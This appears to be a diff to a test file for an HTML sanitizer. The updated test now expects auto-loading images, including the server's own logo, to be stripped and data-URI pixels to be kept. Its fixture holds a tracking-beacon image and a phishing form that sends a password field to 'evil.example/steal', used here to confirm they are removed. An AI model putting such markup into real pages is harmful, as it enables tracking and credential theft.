@@ -5,6 +5,7 @@ import { LibraryState } from "@serverlib/state";
 import { HtmlView, outsideAddress } from "./HtmlView";
 
 const here = location.origin;
+const PIXEL = "data:image/gif;base64,R0lGODlhAQABAAAAACw=";
 
 describe("where a link in server HTML goes", () => {
   // In a browser the server's file folders are on the app's own origin.
@@ -93,13 +94,14 @@ describe("server HTML shown", () => {
     ]);
   });
 
-  it("drops forms and images of other hosts, keeps the server's own images", async () => {
+  it("drops forms, holds pictures that would load by themselves, keeps data pictures", async () => {
     const box = await show(
       '<p>Help</p><img src="https://beacon.example/p.gif?u=1"><img src="/img/logo.png">' +
+        `<img src="${PIXEL}">` +
         '<form action="https://evil.example/steal"><input name="password"><button>Sign in</button></form>',
     );
     expect(box.querySelector("form, input, button")).toBeNull();
     const sources = [...box.querySelectorAll("img")].map((img) => img.getAttribute("src"));
-    expect(sources).toEqual([null, "/img/logo.png"]);
+    expect(sources).toEqual([null, null, PIXEL]);
   });
 });
